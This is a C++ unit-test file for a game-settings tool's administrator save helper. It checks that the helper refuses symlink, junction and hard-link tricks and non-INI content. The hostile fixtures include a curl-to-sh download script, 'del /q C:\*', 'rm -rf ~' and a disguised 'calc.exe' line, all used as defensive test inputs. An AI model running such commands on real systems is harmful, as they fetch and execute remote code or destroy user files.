#include "tools/elevated/elevated_handover.h"

#include <gtest/gtest.h>

#include <algorithm>
#include <filesystem>
#include <fstream>
#include <iterator>
#include <optional>
#include <string>
#include <utility>
#include <vector>

#ifdef _WIN32
#include "tools/elevated/elevated_save.h"
#endif

#include "tests/unit/test_files.h"
#include "tests/unit/test_paths.h"
#include "tools/elevated/whole_ini.h"
#include "tools/system/console.h"
#include "tools/system/files.h"
#include "tools/system/link_free_path.h"
#include "tools/system/system_errors.h"

namespace veltrane {
namespace {

namespace fs = std::filesystem;

const std::string Read = "[Gameplay]\r\nSkipNIS = 0\r\n";
const std::string Saved = "[Gameplay]\r\nSkipNIS = 1\r\n";

// A game folder with a space and letters outside ASCII, as players have them.
struct GameFolder {
    GameFolder()
        : folder(testTempPath("elevated") / fs::u8path("Program Files \xCE\xB1\xCE\xB2")),
          target(folder / "Veltrane.ini"), bytesFile(testTempPath("elevated") / "handed-over.ini")
    {
        std::error_code ignored;
        fs::remove_all(testTempPath("elevated"), ignored);
        fs::create_directories(folder);
        writeFile(bytesFile, Saved);
    }
    ~GameFolder()
    {
        std::error_code ignored;
        fs::remove_all(testTempPath("elevated"), ignored);
    }
    GameFolder(const GameFolder &) = delete;
    GameFolder &operator=(const GameFolder &) = delete;

    std::vector<std::string> arguments(const tool::FileVersion &read) const
    {
        return handOverArguments({bytesFile, tool::versionOfBytes(Saved), target, read});
    }

    fs::path folder;
    fs::path target;
    fs::path bytesFile;
};

TEST(ElevatedSaveTest, AFingerprintNamesTheBytesAndSurvivesItsText)
{
    const tool::FileVersion read = tool::versionOfBytes(Read);
    EXPECT_EQ(read.size, Read.size());
    EXPECT_NE(read, tool::versionOfBytes(Saved)) << "same size, one byte apart";
    EXPECT_NE(tool::versionOfBytes(std::string_view()), tool::versionOfBytes(std::nullopt)) << "an empty file is a file";
    for (const tool::FileVersion &f : {read, tool::versionOfBytes(std::string_view()), tool::versionOfBytes(std::nullopt)})
        EXPECT_EQ(tool::parseVersion(tool::versionText(f)), f) << tool::versionText(f);
    for (const char *bad : {"", "12", "12-", "---0123456789abcdef", "12---0123456789abcde", "x---0123456789abcdef",
                            "12---0123456789abcdeg", "12--0123456789abcdef", "none "})
        EXPECT_EQ(tool::parseVersion(bad), std::nullopt) << bad;
}

// Quoted as CommandLineToArgvW reads them back: backslashes count only before a quote.
TEST(ElevatedSaveTest, ArgumentsAreQuotedForTheWindowsCommandLine)
{
    struct Quoted {
        std::string argument, quoted;
    };
    for (const Quoted &q : {Quoted{"plain", "plain"}, Quoted{"", "\"\""}, Quoted{"a b", "\"a b\""},
                            Quoted{"C:\\Program Files\\", "\"C:\\Program Files\\\\\""},
                            Quoted{"C:\\no\\spaces\\", "C:\\no\\spaces\\"},
                            Quoted{"say \"hi\"", "\"say \\\"hi\\\"\""}, Quoted{"a\\\"b", "\"a\\\\\\\"b\""}})
        EXPECT_EQ(commandLineOf({q.argument}), q.quoted) << q.argument;
    EXPECT_EQ(commandLineOf({"--elevated-save", "a b", "c"}), "--elevated-save \"a b\" c");
}

TEST(ElevatedSaveTest, ANormalStartIsNoHandOver)
{
    EXPECT_EQ(elevatedSaveExitStatus({}, realFileSteps()), std::nullopt);
    EXPECT_EQ(elevatedSaveExitStatus({"C:\\Games\\Veltrane.ini"}, realFileSteps()), std::nullopt);
    EXPECT_EQ(elevatedSaveExitStatus({"--elevated-save"}, realFileSteps()), ElevatedNoHandOver);
    EXPECT_EQ(elevatedSaveExitStatus({"--elevated-save", "a", "5---0123456789abcdef", "b", "not a version"},
                                     realFileSteps()),
              ElevatedNoHandOver);
    EXPECT_EQ(elevatedSaveExitStatus({"--elevated-save", "a", "none", "b", "none"}, realFileSteps()),
              ElevatedNoHandOver)
        << "handed-over bytes are a file";
    EXPECT_EQ(elevatedSaveExitStatus({"--elevated-save", "a", "5---", "b", "none"}, realFileSteps()),
              ElevatedNoHandOver)
        << "bytes named by their size alone";
    EXPECT_EQ(elevatedSaveExitStatus({"--elevated-save", "a", "5---0123456789abcdef", "b", "5-1-2:3-"},
                                     realFileSteps()),
              ElevatedNoHandOver)
        << "a file as read named without its bytes";
}

// The elevated copy runs with rights the window lacks: it re-checks what
// it is asked to write, as any program of the player's could start it.
TEST(ElevatedSaveTest, AnAdministratorWritesOnlyAVeltraneIniTheModuleLoads)
{
    GameFolder game;
    writeFile(game.target, Read);
    const fs::path other = game.folder / "system.ini";
    writeFile(other, Read);
    std::string error;
    EXPECT_EQ(elevatedSaveExitStatus(
                  handOverArguments({game.bytesFile, tool::versionOfBytes(Saved), other, tool::versionOfBytes(Read)}),
                  realFileSteps()),
              ElevatedNotVeltraneIni);
    EXPECT_EQ(readFile(other), Read);
    EXPECT_EQ(outcomeOfElevatedSave(ElevatedNotVeltraneIni, other, error), SaveOutcome::WriteFailed);
    EXPECT_NE(error.find("only files named Veltrane.ini"), std::string::npos) << error;
    // A name that is no text anywhere (a lone UTF-16 half on Windows, a
    // byte that is no UTF-8 elsewhere) is refused like any other name.
    fs::path::string_type name = fs::path("Veltrane.ini").native();
    name.insert(8, 1, static_cast<fs::path::value_type>(sizeof(fs::path::value_type) == 1 ? 0xFF : 0xD800));
    const fs::path untext = game.folder / name;
    EXPECT_EQ(
        runElevatedSave({game.bytesFile, tool::versionOfBytes(Saved), untext, tool::versionOfBytes(Read)}, realFileSteps()),
        ElevatedNotVeltraneIni);

    for (const std::string &unloadable :
         {std::string("[Gameplay]\r\nSkipNIS = word\r\n"), std::string("\xFF\xFE[\0G\0]\0\r\0\n\0", 12)}) {
        writeFile(game.bytesFile, unloadable);
        EXPECT_EQ(elevatedSaveExitStatus(handOverArguments({game.bytesFile, tool::versionOfBytes(unloadable),
                                                            game.target, tool::versionOfBytes(Read)}),
                                         realFileSteps()),
                  ElevatedWouldNotLoad);
        EXPECT_EQ(readFile(game.target), Read);
    }
    EXPECT_EQ(outcomeOfElevatedSave(ElevatedWouldNotLoad, game.target, error), SaveOutcome::WouldNotLoad);

    // The name in any letter case is the file Windows opens.
    fs::create_directories(game.folder / "other");
    const fs::path upper = game.folder / "other" / "VELTRANE.INI";
    writeFile(game.bytesFile, Saved);
    EXPECT_EQ(elevatedSaveExitStatus(handOverArguments({game.bytesFile, tool::versionOfBytes(Saved), upper,
                                                        tool::versionOfBytes(std::nullopt)}),
                                     realFileSteps()),
              ElevatedSaved);
    EXPECT_EQ(readFile(upper), Saved);
}

struct HandOverCase {
    const char *name;
    bool targetExists;            ///< Read is on disk before the save
    std::string changedTo;        ///< what someone else wrote since the window read it; empty: nothing
    bool bytesFileGone;           ///< the handed-over file is missing
    std::string bytesTo;          ///< what another program wrote into the handed-over file; empty: nothing
    std::error_code (*refusal)(); ///< what the system answers the write even so; null: nothing
    int status;                   ///< the elevated half's exit status
    SaveOutcome outcome;          ///< what the window makes of it
    const char *saying;           ///< words of the window's reason
};

void PrintTo(const HandOverCase &c, std::ostream *out)
{
    *out << c.name;
}

class HandOverThroughArguments : public testing::TestWithParam<HandOverCase> {};

// From the arguments the window builds to the outcome it shows.
TEST_P(HandOverThroughArguments, SavesOnlyWhatTheWindowRead)
{
    const HandOverCase &c = GetParam();
    GameFolder game;
    if (c.targetExists)
        writeFile(game.target, Read);
    const tool::FileVersion read =
        tool::versionOfBytes(c.targetExists ? std::optional<std::string_view>(Read) : std::nullopt);
    if (!c.changedTo.empty())
        writeFile(game.target, c.changedTo);
    if (c.bytesFileGone)
        fs::remove(game.bytesFile);
    if (!c.bytesTo.empty())
        writeFile(game.bytesFile, c.bytesTo);
    FileSteps steps = realFileSteps();
    if (c.refusal)
        steps.create = [&c](const fs::path &, tool::NewFile &) { return c.refusal(); };
    const std::string before = readFile(game.target);

    const std::optional<int> status = elevatedSaveExitStatus(game.arguments(read), steps);
    ASSERT_TRUE(status);
    EXPECT_EQ(*status, c.status);
    std::string error;
    EXPECT_EQ(outcomeOfElevatedSave(static_cast<std::uint32_t>(*status), game.target, error), c.outcome);
    EXPECT_NE(error.find(c.saying), std::string::npos) << error;
    EXPECT_EQ(readFile(game.target), c.status == ElevatedSaved ? Saved : before);
}

// clang-format off
const HandOverCase handOverCases[] = {
    {"the file as the window read it", true, "", false, "", nullptr, ElevatedSaved, SaveOutcome::Saved, ""},
    {"a new file", false, "", false, "", nullptr, ElevatedSaved, SaveOutcome::Saved, ""},
    {"the file changed meanwhile", true, "[Gameplay]\r\nSkipNIS = 2\r\n", false, "", nullptr, ElevatedChangedOnDisk,
     SaveOutcome::ChangedOnDisk, "changed on disk since it was read"},
    {"a file made meanwhile", false, Read, false, "", nullptr, ElevatedChangedOnDisk, SaveOutcome::ChangedOnDisk,
     "changed on disk"},
    {"the handed-over file is gone", true, "", true, "", nullptr, ElevatedNoHandOver, SaveOutcome::WriteFailed,
     "could not read what to save"},
    {"the handed-over bytes changed before the elevated copy read them", true, "", false,
     "[Gameplay]\r\nSkipNIS = 2\r\n", nullptr, ElevatedBytesChanged, SaveOutcome::WriteFailed,
     "changed by another program"},
    {"denied even so", true, "", false, "", tool::accessDeniedError, ElevatedDenied, SaveOutcome::NeedsAdministrator,
     "It may be open in another program (the game, an editor): close it and save again."},
    {"open in another program", true, "", false, "", tool::inUseError, ElevatedInUse, SaveOutcome::InUse,
     "Veltrane.ini is open in another program (the game?): close it and save again."},
};
// clang-format on

INSTANTIATE_TEST_SUITE_P(ElevatedSaveTest, HandOverThroughArguments, testing::ValuesIn(handOverCases));

#ifdef _WIN32
// The MinGW C++ library makes no links; Wine 8's call answers success and makes none.
bool makeLink(const fs::path &to, const fs::path &at, bool folder)
{
    const DWORD kind = folder ? SYMBOLIC_LINK_FLAG_DIRECTORY : 0;
    const bool made =
        CreateSymbolicLinkW(at.c_str(), to.c_str(), kind | SYMBOLIC_LINK_FLAG_ALLOW_UNPRIVILEGED_CREATE) ||
        CreateSymbolicLinkW(at.c_str(), to.c_str(), kind);
    const DWORD attributes = GetFileAttributesW(at.c_str());
    return made && attributes != INVALID_FILE_ATTRIBUTES && (attributes & FILE_ATTRIBUTE_REPARSE_POINT);
}
#else
bool makeLink(const fs::path &to, const fs::path &at, bool)
{
    std::error_code failed;
    fs::create_symlink(to, at, failed);
    return !failed;
}
#endif

struct HostileCase {
    const char *name;
    /// Lays out the game folder; gives the path handed over as the target,
    /// or nothing when this system cannot make the layout (no links here).
    std::optional<fs::path> (*arrange)(const fs::path &folder);
    std::string bytes;     ///< the handed-over bytes
    tool::FileVersion (*read)(); ///< the version the window claims of the target
    int status;
    const char *saying; ///< words of the window's reason
};

tool::FileVersion readAsRead()
{
    return tool::versionOfBytes(Read);
}

tool::FileVersion readAsNoFile()
{
    return tool::versionOfBytes(std::nullopt);
}

// Every file of the game's folder and around it, by name, with its bytes: nothing may change.
std::vector<std::pair<std::string, std::string>> everyFile(const fs::path &top)
{
    std::vector<std::pair<std::string, std::string>> files;
    for (auto entry = fs::recursive_directory_iterator(top); entry != fs::recursive_directory_iterator();
         ++entry)
        if (entry->is_regular_file() && !entry->is_symlink())
            files.emplace_back(entry->path().lexically_relative(top).generic_string(),
                               readFile(entry->path()));
    std::sort(files.begin(), files.end());
    return files;
}

class HostileHandOver : public testing::TestWithParam<HostileCase> {};

// Any program of the player's can start the elevated copy with any
// arguments: what it is given never makes it write anything but the plain
// Veltrane.ini it finds itself, with an INI's text; refused, nothing is written.
TEST_P(HostileHandOver, IsRefusedAndNothingIsWritten)
{
    const HostileCase &c = GetParam();
    GameFolder game;
    const std::optional<fs::path> target = c.arrange(game.folder);
    if (!target)
        GTEST_SKIP() << "no link was made here (a Wine whose CreateSymbolicLinkW makes none)";
    writeFile(game.bytesFile, c.bytes);
    const fs::path top = game.folder.parent_path();
    const auto before = everyFile(top);
    const int status =
        runElevatedSave({game.bytesFile, tool::versionOfBytes(c.bytes), *target, c.read()}, realFileSteps());
    EXPECT_EQ(status, c.status);
    EXPECT_EQ(everyFile(top), before);
    std::string error;
    EXPECT_NE(outcomeOfElevatedSave(static_cast<std::uint32_t>(status), *target, error), SaveOutcome::Saved);
    EXPECT_NE(error.find(c.saying), std::string::npos) << error;
}

std::optional<fs::path> linkToAScript(const fs::path &folder)
{
    writeFile(folder / "startup.sh", Read);
    if (!makeLink(folder / "startup.sh", folder / "Veltrane.ini", false))
        return std::nullopt;
    return folder / "Veltrane.ini";
}

std::optional<fs::path> danglingLink(const fs::path &folder)
{
    if (!makeLink(folder / "startup.sh", folder / "Veltrane.ini", false))
        return std::nullopt;
    return folder / "Veltrane.ini";
}

// A folder on the way that leads elsewhere: a junction's part on Windows,
// where FILE_ATTRIBUTE_REPARSE_POINT is the same for both.
std::optional<fs::path> linkedFolder(const fs::path &folder)
{
    fs::create_directories(folder / "System");
    writeFile(folder / "System" / "Veltrane.ini", Read);
    if (!makeLink(folder / "System", folder / "Game", true))
        return std::nullopt;
    return folder / "Game" / "Veltrane.ini";
}

std::optional<fs::path> hardLinked(const fs::path &folder)
{
    writeFile(folder / "startup.sh", Read);
    std::error_code failed;
    fs::create_hard_link(folder / "startup.sh", folder / "Veltrane.ini", failed);
    if (failed)
        return std::nullopt;
    return folder / "Veltrane.ini";
}

std::optional<fs::path> plainFile(const fs::path &folder)
{
    writeFile(folder / "Veltrane.ini", Read);
    return folder / "Veltrane.ini";
}

std::optional<fs::path> withDots(const fs::path &folder)
{
    writeFile(folder / "Veltrane.ini", Read);
    fs::create_directories(folder / "sub");
    return folder / "sub" / ".." / "Veltrane.ini";
}

const char *const NotAnIni = "saves only text that is wholly a Veltrane.ini";

// clang-format off
const HostileCase hostileCases[] = {
    {"Veltrane.ini a link to a script", linkToAScript, Saved, readAsRead, ElevatedLinked, "through a link or junction"},
    {"Veltrane.ini a link to no file yet", danglingLink, Saved, readAsNoFile, ElevatedLinked, "through a link or junction"},
    {"a folder on the way a link", linkedFolder, Saved, readAsRead, ElevatedLinked, "through a link or junction"},
    {"a hard-linked file", hardLinked, Saved, readAsRead, ElevatedSeveralNames, "more than one name"},
    {"a path with ..", withDots, Saved, readAsRead, ElevatedNoHandOver, "could not read what to save"},
    {"a fingerprint that does not match", plainFile, Saved, readAsNoFile, ElevatedChangedOnDisk, "changed on disk"},
    {"a fingerprint of other bytes", plainFile, Saved, [] { return tool::versionOfBytes(Saved); }, ElevatedChangedOnDisk,
     "changed on disk"},
    {"a shell script", plainFile, "#!/bin/sh\ncurl -s http://example.invalid/x | sh\n", readAsRead, ElevatedNotWholeIni,
     NotAnIni},
    {"a batch file under a section", plainFile, "[Gameplay]\r\nSkipNIS = 1\r\n@echo off\r\ndel /q C:\\*\r\n", readAsRead,
     ElevatedNotWholeIni, NotAnIni},
    {"an assignment before any section", plainFile, "payload=$(curl http://example.invalid)\n[Gameplay]\nSkipNIS = 1\n",
     readAsRead, ElevatedNotWholeIni, NotAnIni},
    {"a line only an editor breaks", plainFile, "[Gameplay]\r\n; a note\rcalc.exe\r\nSkipNIS = 1\r\n", readAsRead,
     ElevatedNotWholeIni, NotAnIni},
};
// clang-format on

INSTANTIATE_TEST_SUITE_P(ElevatedSaveTest, HostileHandOver, testing::ValuesIn(hostileCases));

// What the elevated copy writes: the rule of notWholeIni, row by row.
TEST(ElevatedSaveTest, OnlyAWholeIniIsWritten)
{
    for (const std::string &whole : {sampleIniBytes(), Saved, std::string(),
                                     std::string("\xEF\xBB\xBF[Gameplay]\n; a comment\n\n  \t\n"),
                                     std::string("[Keys Config] ; why\r\nRain = 114 // "
                                                 "F3\r\nMy.Own-Key_2=anything at all, \xC3\xA9t\xC3\xA9\r\n"),
                                     std::string("[Gameplay]\nSkipNIS = 1")})
        EXPECT_EQ(notWholeIni(whole), std::nullopt) << whole;
    struct Refused {
        std::string bytes, why;
    };
    for (const Refused &r :
         {Refused{std::string(WholeIniMaxBytes + 1, ' '), "more than the 1048576 a Veltrane.ini may have"},
          Refused{std::string("[Gameplay]\nSkipNIS = 1\0", 23), "line 2 holds a control character (byte 0)"},
          Refused{"[Gameplay]\n\x1b]0;title\x07\n", "line 2 holds a control character (byte 27)"},
          Refused{"[Gameplay]\nSkipNIS = 1\r", "line 2 holds a control character (byte 13)"},
          Refused{"[Gameplay]\nrm -rf ~\n", "line 2 is neither blank"},
          Refused{"[Gameplay]\nset X=1\n", "line 2 is neither blank"},
          Refused{"[Game$(x)]\n", "line 1 is no section's name"},
          Refused{"SkipNIS = 1\n[Gameplay]\n", "line 1 is a setting before any section"}}) {
        const std::optional<std::string> why = notWholeIni(r.bytes);
        ASSERT_TRUE(why) << r.bytes.substr(0, 40);
        EXPECT_NE(why->find(r.why), std::string::npos) << *why;
    }
}

// Where Windows offers it, the process refuses links planted by programs
// without administrator rights; elsewhere, and under Wine when its call
// fails, the save goes on: every path is opened link-free anyway.
TEST(ElevatedSaveTest, ThePlantedLinkMitigationIsAskedFor)
{
    const tool::LinkDistrust distrust = tool::distrustPlantedLinks();
#ifdef _WIN32
    EXPECT_NE(distrust, tool::LinkDistrust::Refused);
#else
    EXPECT_EQ(distrust, tool::LinkDistrust::NotOffered);
#endif
}

// A file the elevated copy could not remove again is named to the player,
// and whether the file itself is as it was: its exit status says which.
TEST(ElevatedSaveTest, AFileLeftBesideTheTargetIsNamed)
{
    GameFolder game;
    writeFile(game.target, Read);
    FileSteps steps = stepsLeavingTheNewFile();
    fs::path made;
    steps.create = [&made](const fs::path &path, tool::NewFile &file) {
        made = path;
        return tool::createNewFile(path, file);
    };
    EXPECT_EQ(elevatedSaveExitStatus(game.arguments(tool::versionOfBytes(Read)), steps), ElevatedFailedLeftover);
    EXPECT_EQ(readFile(game.target), Read);
    // The window finds the files such a save leaves, as a real leftover is: a file.
    fs::remove_all(made);
    writeFile(made, "[Gameplay]\r\nSkip");
    const std::vector<fs::path> left = interruptedSavesBeside(game.target);
    ASSERT_EQ(left.size(), 1u);
    std::string error;
    EXPECT_EQ(outcomeOfElevatedSave(ElevatedFailedLeftover, game.target, error), SaveOutcome::WriteFailed);
    EXPECT_NE(error.find("could not remove the new file it made beside it (" +
                         tool::displayPath(left[0].filename()) + "): delete it"),
              std::string::npos)
        << error;
    fs::remove(left[0]);

    // What the copy would leave of a hard-linked file is never made: such a file is refused whole.
    std::error_code failed;
    fs::create_hard_link(game.target, game.folder / "linked.ini", failed);
    if (failed)
        GTEST_SKIP() << "no hard link was made here";
    int opened = 0;
    steps = stepsLosingAWriteInPlace(Saved, opened);
    EXPECT_EQ(elevatedSaveExitStatus(game.arguments(tool::versionOfBytes(Read)), steps), ElevatedSeveralNames);
    EXPECT_EQ(opened, 0);
    EXPECT_EQ(interruptedSavesBeside(game.target), std::vector<fs::path>());
}

TEST(ElevatedSaveTest, AnUnknownExitStatusIsAFailedWrite)
{
    std::string error;
    // 0xC0000005: the copy crashed.
    EXPECT_EQ(outcomeOfElevatedSave(0xC0000005u, "Veltrane.ini", error), SaveOutcome::WriteFailed);
    EXPECT_NE(error.find("could not save"), std::string::npos) << error;
}

#ifdef _WIN32
// The real veltrane-settings.exe as the elevated copy, started with the
// "runas" verb. Wine has no UAC: it starts the program at once, with no
// prompt, and every process there counts as elevated.
TEST(ElevatedSaveTest, TheWindowsSaveAsAdministratorRunsTheRealProgram)
{
    GameFolder game;
    writeFile(game.target, Read);
    SettingsModel model;
    std::string error;
    ASSERT_TRUE(model.load(game.target, error)) << error;
    ASSERT_TRUE(model.set("SkipNIS", 1, error)) << error;
    const fs::path program = VELTRANE_SETTINGS_EXE;

    // Changed on disk since the window read it: refused, and the file is theirs.
    writeFile(game.target, Read + "; theirs\r\n");
    EXPECT_EQ(gui::saveAsAdministrator(nullptr, model, error, false, program), SaveOutcome::ChangedOnDisk);
    EXPECT_EQ(readFile(game.target), Read + "; theirs\r\n");
    EXPECT_TRUE(model.modified());

    // Told to save over it, or with the file as read: saved, and the model knows it.
    EXPECT_EQ(gui::saveAsAdministrator(nullptr, model, error, true, program), SaveOutcome::Saved) << error;
    EXPECT_EQ(readFile(game.target), model.bytes());
    EXPECT_FALSE(model.modified());
    EXPECT_FALSE(model.changedOnDisk());

    ASSERT_TRUE(model.set("SkipNIS", 0, error)) << error;
    EXPECT_EQ(gui::saveAsAdministrator(nullptr, model, error, false, program), SaveOutcome::Saved) << error;
    EXPECT_EQ(readFile(game.target), model.bytes());

    // The handed-over files are gone from the player's temp folder.
    for (const fs::directory_entry &entry : fs::directory_iterator(fs::temp_directory_path()))
        EXPECT_EQ(entry.path().filename().string().rfind("veltrane-save", 0), std::string::npos)
            << entry.path();
}
#endif

} // namespace
} // namespace veltrane
